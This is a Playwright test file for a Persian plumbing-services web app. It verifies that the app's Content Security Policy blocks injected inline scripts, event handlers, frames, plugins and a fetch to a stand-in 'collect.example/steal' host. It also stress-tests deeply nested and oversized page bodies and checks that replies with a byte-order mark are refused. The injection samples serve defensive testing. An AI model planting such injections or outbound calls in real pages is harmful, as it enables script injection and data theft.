import type { Page } from '@playwright/test';

import { expect, test, type WatchedApp } from './support/hostile';
import {
  CodeScreenLabel,
  SupportAccepted,
  closeNotice,
  goBack,
  keptText,
  notice,
  openAddress,
  openHome,
  posts,
  readyForms,
  shown,
  signIn,
} from './support/steps';
import { forgetLongTasks, longestTask, watchLongTasks } from './support/longTasks';

/** The console lines Chromium prints for what the page's policy refused; taken out of `app`. */
function takeRefusals(app: WatchedApp): string[] {
  const refused = app.printed.filter(
    (line) => line.type === 'error' && line.text.includes('Content Security Policy'),
  );
  for (const line of refused) app.printed.splice(app.printed.indexOf(line), 1);
  return refused.map((line) => line.text);
}

type Violation = { directive: string; blocked: string };

test.describe('the page policy', () => {
  // Each injection is made the way an HTML or script injection would make it, after the app runs.
  const injections: { name: string; directive: string; inject: (server: string) => void }[] = [
    {
      name: 'an inline script',
      directive: 'script-src-elem',
      inject: () => {
        const script = document.createElement('script');
        script.textContent = 'window.__ran = "inline";';
        document.body.appendChild(script);
      },
    },
    {
      name: 'an inline event handler',
      directive: 'script-src-attr',
      inject: () => {
        const picture = document.createElement('img');
        picture.setAttribute('onerror', 'window.__ran = "handler"');
        picture.src = '/no-such-picture.png';
        document.body.appendChild(picture);
      },
    },
    {
      name: 'a script from the application server',
      directive: 'script-src-elem',
      inject: (server) => {
        const script = document.createElement('script');
        script.src = `${server}/files/x.js`;
        document.body.appendChild(script);
      },
    },
    {
      name: 'a request to another host',
      directive: 'connect-src',
      inject: () => {
        fetch('https://collect.example/steal').catch(() => undefined);
      },
    },
    {
      name: 'a frame',
      directive: 'frame-src',
      inject: () => {
        const frame = document.createElement('iframe');
        frame.src = '/';
        document.body.appendChild(frame);
      },
    },
    {
      name: 'a plugin',
      directive: 'object-src',
      inject: () => {
        const plugin = document.createElement('object');
        plugin.data = '/x.swf';
        document.body.appendChild(plugin);
      },
    },
  ];

  for (const injection of injections) {
    test(`refuses ${injection.name}`, async ({ app, page }) => {
      await openHome(app, page);
      await page.evaluate(() => {
        const seen: Violation[] = [];
        (window as { __violations?: Violation[] }).__violations = seen;
        document.addEventListener('securitypolicyviolation', (event) =>
          seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
        );
      });
      // The test's own script runs through the browser's tooling, which the policy leaves alone;
      // what it injects is then up to the policy.
      await page.evaluate(injection.inject, process.env.E2E_SERVER_URL ?? '');
      await page.waitForTimeout(500);
      const violations = await page.evaluate(
        () => (window as { __violations?: Violation[] }).__violations ?? [],
      );
      expect(violations.map((found) => found.directive)).toContain(injection.directive);
      expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
      expect(takeRefusals(app).length).toBeGreaterThan(0);
      // The app is unharmed.
      await expect(page.getByRole('button', { name: 'لوله کشی' })).toBeVisible();
    });
  }

  test('lets the app load its fonts, pictures and the server replies without a refusal', async ({
    app,
    page,
  }) => {
    const seen: string[] = [];
    await page.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (event) => {
        (window as { __refused?: string[] }).__refused ??= [];
        (window as { __refused?: string[] }).__refused?.push(
          `${event.effectiveDirective} ${event.blockedURI}`,
        );
      });
    });
    await openHome(app, page);
    await shown(page.getByRole('button', { name: 'لوله کشی', exact: true })).click();
    await expect(shown(page.getByRole('button', { name: 'سفارش' }))).toBeVisible();
    await goBack(page);
    await app.tab('حساب کاربری').click();
    await expect(page.getByRole('button', { name: 'سفارش های من' })).toBeVisible();
    seen.push(
      ...((await page.evaluate(() => (window as { __refused?: string[] }).__refused)) ?? []),
    );
    expect(seen).toEqual([]);
    const fonts = await page.evaluate(() =>
      Array.from(document.fonts)
        .filter((face) => face.status === 'loaded')
        .map((face) => face.family.replace(/"/g, '')),
    );
    expect(fonts).toEqual(expect.arrayContaining(['Vazir', 'VazirBold', 'Zelvorn']));
  });
});

const servicePage = {
  fault: '/api/service/view/*',
  open: (page: Page) => shown(page.getByRole('button', { name: 'لوله کشی', exact: true })).click(),
};

/** What the page shows once it is drawn: the title, the heading, the order button, the body. */
async function servicePageShown(page: Page, bodyText: string) {
  await expect(shown(page.getByText('لوله کشی', { exact: true })).first()).toBeVisible();
  await expect(shown(page.getByText('توضیحات', { exact: true }))).toBeVisible();
  await expect(shown(page.getByRole('button', { name: 'سفارش' }))).toBeVisible();
  await expect(shown(page.getByText(bodyText, { exact: true })).first()).toBeVisible();
}

test.describe('page bodies past any real page', () => {
  for (const [name, html] of [
    ['1,500 nested div', `${'<div>'.repeat(1500)}متن ژرف${'</div>'.repeat(1500)}`],
    ['1,500 nested b', `${'<b>'.repeat(1500)}متن ژرف${'</b>'.repeat(1500)}`],
    // The control API takes 1 MB: the shortest tag makes the deepest body.
    ['100,000 nested b', `${'<b>'.repeat(100_000)}متن ژرف${'</b>'.repeat(100_000)}`],
  ] as const) {
    for (const target of [
      { kind: 'service page', ...servicePage },
      {
        kind: 'post page',
        fault: '/api/blog/view/*',
        open: async (page: Page) => {
          const card = page.getByRole('button', { name: 'چگونه نشتی لوله را پیدا کنیم؟' });
          await card.scrollIntoViewIfNeeded();
          await card.click();
        },
      },
    ]) {
      test(`a ${target.kind} of ${name} shows its text, and the way back works`, async ({
        app,
        page,
        stand,
      }) => {
        await stand.fault({ path: target.fault, items: { content: html } });
        await openHome(app, page);
        await target.open(page);
        await expect(shown(page.getByText('متن ژرف', { exact: true }))).toBeVisible();
        await goBack(page);
        await expect(app.tab('خانه')).toBeVisible();
        // Opened again, it shows again.
        await target.open(page);
        await expect(shown(page.getByText('متن ژرف', { exact: true }))).toBeVisible();
      });
    }
  }

  test('a 5 MB service page shows within 3 s, its longest task under 500 ms and its heap under 100 MB @budget', async ({
    app,
    page,
    stand,
  }) => {
    // 70,000 generated sections, about 5 MB.
    await stand.fault({ path: servicePage.fault, bigList: 70_000 });
    await watchLongTasks(page);
    await openHome(app, page);
    const cdp = await page.context().newCDPSession(page);
    await cdp.send('HeapProfiler.collectGarbage');
    // Only the tasks of opening the page count.
    await forgetLongTasks(page);
    const started = Date.now();
    await servicePage.open(page);
    await servicePageShown(page, 'بخش 1');
    const shownMs = Date.now() - started;
    // Heap right when shown, and once the page has settled.
    const heaps = [(await cdp.send('Runtime.getHeapUsage')).usedSize];
    await page.waitForTimeout(1000);
    heaps.push((await cdp.send('Runtime.getHeapUsage')).usedSize);
    const longest = await longestTask(page);

    const [reply] = (await stand.requests())
      .filter((entry) => entry.method === 'POST' && entry.path.startsWith('/api/service/view/'))
      .map((entry) => entry as unknown as { reply: { bytes: number } });
    expect(reply.reply.bytes).toBeGreaterThan(5_000_000);
    expect(shownMs).toBeLessThan(3000);
    expect(longest).toBeLessThan(500);
    expect(Math.max(...heaps)).toBeLessThan(100 * 1024 * 1024);
    // The body is cut, and says so.
    await expect(shown(page.getByText('…', { exact: true }))).toBeAttached();
    await expect(shown(page.getByText('بخش 70000', { exact: true }))).toHaveCount(0);
    // The page still answers.
    await goBack(page);
    await expect(app.tab('خانه')).toBeVisible();
  });
});

const Bom = '\ufeff';

type TextForm = {
  name: string;
  path: string;
  /** The reply that would be accepted, without the mark. */
  accepted: string;
  button: string;
  /** From a fresh start to the filled form. */
  prepare: (app: WatchedApp, page: Page) => Promise<void>;
  /** What shows once the server's reply is accepted. */
  done: (app: WatchedApp, page: Page) => Promise<void>;
  /** What the phone keeps when the reply is refused. */
  unchanged: (page: Page) => Promise<void>;
};

const noOrders = async (page: Page) => expect(await keptText(page, 'Orders')).toBeNull();

const textForms: TextForm[] = [
  {
    name: 'the code request',
    path: '/account/forget',
    accepted: 'ok',
    button: 'ورود',
    prepare: readyForms.codeRequest.prepare,
    done: (_app, page) => readyForms.codeRequest.accepted(page),
    unchanged: (page) => expect(page.getByText(CodeScreenLabel)).toHaveCount(0),
  },
  {
    name: 'a new order',
    path: '/account/neworder',
    accepted: 'ok',
    button: 'ثبت',
    prepare: readyForms.newOrder.prepare,
    done: (_app, page) => readyForms.newOrder.accepted(page),
    unchanged: noOrders,
  },
  {
    name: 'a profile change',
    path: '/account/editprofile',
    accepted: 'ok',
    button: 'ذخیره',
    prepare: async (app, page) => {
      await signIn(app, page, { from: 'start' });
      await openAddress(page, '/profile', page.getByText('ویرایش حساب کاربری'));
      await page.getByLabel('نام و نام خانوادگی').fill('نام تازه');
    },
    done: (_app, page) =>
      expect(shown(page.getByRole('button', { name: 'سفارش های من' }))).toBeVisible(),
    unchanged: async (page) =>
      expect(JSON.parse((await keptText(page, 'Information')) ?? '{}')).not.toMatchObject({
        name: 'نام تازه',
      }),
  },
  {
    name: 'a support request',
    path: '/account/addsupport',
    accepted: 'ok',
    button: 'ثبت و ارسال پیام',
    prepare: readyForms.support.prepare,
    done: (_app, page) => readyForms.support.accepted(page),
    unchanged: (page) => expect(notice(page).getByText(SupportAccepted)).toHaveCount(0),
  },
  {
    name: 'a registration',
    path: '/account/register',
    accepted: `accesstoken:${'a1B2'.repeat(12)}`,
    button: 'ایجاد حساب',
    prepare: async (app, page) => {
      await openAddress(page, '/register', page.getByText('ایجاد حساب کاربری'));
      await page.getByLabel('نام و نام خانوادگی').fill('علی رضایی');
      await page.getByLabel('شماره تماس خود را وارد کنید').fill('09351112233');
      await page.getByLabel('رمز عبور دلخواه خود را انتخاب کنید').fill('secret1');
    },
    done: (app) => expect(app.tab('خانه')).toBeVisible(),
    unchanged: async (page) => expect(await keptText(page, 'Information')).toBeNull(),
  },
];

test.describe('bare-text replies are compared exactly', () => {
  for (const form of textForms) {
    test(`${form.name}: a byte-order mark before "${form.accepted.split(':')[0]}" is refused; the reply itself is accepted`, async ({
      app,
      page,
      stand,
    }) => {
      await form.prepare(app, page);
      await stand.fault({ path: form.path, text: Bom + form.accepted, times: 1 });
      const button = shown(page.getByRole('button', { name: form.button, exact: true }));
      await button.click();
      const dialog = notice(page);
      await expect(dialog.getByRole('heading')).toHaveText('خطا');
      // The notice shows the reply as it came, the mark included.
      expect(await dialog.evaluate((element) => element.textContent ?? '')).toContain(
        Bom + form.accepted,
      );
      await closeNotice(page);
      await form.unchanged(page);

      // The fault was for one request: the server's own reply now goes through.
      await button.click();
      await form.done(app, page);
      expect(await posts(stand, form.path)).toHaveLength(2);
    });
  }
});
